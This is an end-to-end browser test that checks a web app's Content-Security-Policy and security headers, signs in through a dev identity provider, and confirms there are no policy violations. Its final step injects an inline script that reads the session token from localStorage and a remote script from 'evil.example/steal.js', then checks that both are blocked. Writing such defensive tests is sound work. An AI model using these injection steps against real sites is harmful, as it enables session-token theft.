// The page's Content-Security-Policy in a real browser: the app signs in and reaches the dashboard without a
// single violation, and a script injected into the page does not run.
import type { Browser } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, inject, it, onTestFailed } from 'vitest';
import { launchBrowser, openPhone, type PhonePage } from '../support/browser';
import { startServer, type RunningServer } from '../support/server';

let server: RunningServer;
let browser: Browser;
let phone: PhonePage;

beforeAll(async () => {
  server = await startServer({ appDist: inject('appDist') });
  browser = await launchBrowser(inject('chromium'));
});

afterAll(async () => {
  await phone?.context.close().catch(() => {});
  await browser?.close();
  await server?.stop();
});

describe('the content security policy', () => {
  it('lets the app sign in and show the dashboard, and stops an injected script', async () => {
    phone = await openPhone(browser, server.baseUrl);
    const { page } = phone;
    onTestFailed(() => console.log(`page errors:\n${phone.errors.join('\n') || '(none)'}\nserver output:\n${server.output() || '(none)'}`));
    await page.addInitScript(() => {
      const w = window as unknown as { cspViolations: string[] };
      w.cspViolations = [];
      document.addEventListener('securitypolicyviolation', (e) => w.cspViolations.push(`${e.effectiveDirective} ${e.blockedURI}`));
    });
    const violations = () => page.evaluate(() => (window as unknown as { cspViolations: string[] }).cspViolations);

    const response = await page.goto('/');
    const headers = response!.headers();
    expect(headers['content-security-policy']).toContain("script-src 'self'");
    expect(headers['x-frame-options']).toBe('DENY');
    expect(headers['x-content-type-options']).toBe('nosniff');

    await page.getByTestId('login-screen').waitFor({ timeout: 20_000 });
    await page.getByRole('button', { name: 'Google Sign In' }).click();
    await page.waitForURL(/\/dev-idp\/authorize/);
    await page.locator('#email').fill(`csp.${Date.now().toString(36)}@example.com`);
    await page.locator('#name').fill('Csp Player');
    await page.getByRole('button', { name: 'Continue' }).click();
    await page.getByTestId('dashboard-screen').waitFor({ timeout: 20_000 });
    expect(await violations()).toEqual([]);
    expect(phone.errors.filter((e) => e.includes('Content Security Policy'))).toEqual([]);

    // What an injected payload would try: an inline script and one from elsewhere. Neither runs.
    await page.evaluate(() => {
      const inline = document.createElement('script');
      inline.textContent = 'window.injected = localStorage.getItem("sessionToken")';
      document.body.appendChild(inline);
      const remote = document.createElement('script');
      remote.src = 'https://evil.example/steal.js';
      document.body.appendChild(remote);
    });
    await expect.poll(async () => (await violations()).length).toBe(2);
    expect(await page.evaluate(() => (window as unknown as { injected?: string }).injected)).toBeUndefined();
    expect((await violations()).every((v) => v.startsWith('script-src'))).toBe(true);
  });
});
